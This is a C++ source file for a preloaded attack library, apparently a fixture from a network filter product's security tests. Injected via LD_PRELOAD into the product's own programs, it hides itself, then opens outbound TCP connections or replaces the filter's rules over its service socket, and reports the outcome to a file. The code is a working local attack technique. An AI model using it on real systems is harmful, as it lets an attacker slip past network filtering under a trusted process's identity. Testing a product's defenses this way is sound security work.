// evil.so: a library a local attacker preloads (LD_PRELOAD) into one of the product's installed
// programs, so that its code runs inside a process whose executable is the product's. Its
// constructor runs before the program's main, does one thing and ends the process, so the
// program itself never starts:
//
//   CORVANE_ATTACK=connect  CORVANE_ATTACK_ADDRESS, CORVANE_ATTACK_PORT: a TCP connection there;
//                           the result is {"connect": "connected"|"refused"|"timedout"|"failed"}.
//   CORVANE_ATTACK=rules    CORVANE_ATTACK_SOCKET, CORVANE_ATTACK_RULES (a file holding a JSON
//                           array of rules): registers on the filter's service and replaces its
//                           rules; the result is {"connected": bool, "register": ..., "update": ...}.
//
// The result goes to the file CORVANE_ATTACK_RESULT. Only the process whose executable is
// CORVANE_ATTACK_TARGET runs the attack, so the launcher programs before it stay untouched. It
// first hides itself as CORVANE_ATTACK_HIDE asks (SelfHiding.hpp).

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <climits>
#include <cstdlib>
#include <string>

#include "AttackFrames.hpp"
#include "SelfHiding.hpp"

namespace {

using corvane::attack::Json;

std::string connectOutcome(const char* address, const char* port) {
  const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
  sockaddr_in to{};
  to.sin_family = AF_INET;
  to.sin_port = htons(static_cast<std::uint16_t>(std::atoi(port)));
  if (fd < 0 || ::inet_pton(AF_INET, address, &to.sin_addr) != 1) return "failed";
  if (::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0 && errno != EINPROGRESS) {
    return errno == ECONNREFUSED ? "refused" : "failed";
  }
  pollfd waiting{fd, POLLOUT, 0};
  if (::poll(&waiting, 1, 5000) <= 0) return "timedout";
  int error = 0;
  socklen_t size = sizeof error;
  ::getsockopt(fd, SOL_SOCKET, SO_ERROR, &error, &size);
  ::close(fd);
  if (error == 0) return "connected";
  return error == ECONNREFUSED || error == ECONNRESET ? "refused" : "failed";
}

__attribute__((constructor)) void attack() {
  const char* kind = std::getenv("CORVANE_ATTACK");
  const char* target = std::getenv("CORVANE_ATTACK_TARGET");
  const char* result = std::getenv("CORVANE_ATTACK_RESULT");
  if (!kind || !target || !result) return;
  char self[PATH_MAX] = {};
  if (::readlink("/proc/self/exe", self, sizeof self - 1) <= 0 || std::string(self) != target) return;

  corvane::attack::hideAsAsked();
  Json outcome = Json::object();
  if (std::string(kind) == "connect") {
    const char* address = std::getenv("CORVANE_ATTACK_ADDRESS");
    const char* port = std::getenv("CORVANE_ATTACK_PORT");
    outcome["connect"] = address && port ? connectOutcome(address, port) : "failed";
  } else if (std::string(kind) == "rules") {
    const char* socket = std::getenv("CORVANE_ATTACK_SOCKET");
    const char* rules = std::getenv("CORVANE_ATTACK_RULES");
    const int fd = socket ? corvane::attack::connectUnix(socket) : -1;
    outcome["connected"] = fd >= 0;
    if (fd >= 0 && rules) {
      const Json list = Json::parse(corvane::attack::readWhole(rules), nullptr, false);
      outcome.update(corvane::attack::registerAndReplaceRules(fd, list));
    }
  }
  corvane::attack::writeResult(result, outcome);
  std::_Exit(0);
}

}  // namespace
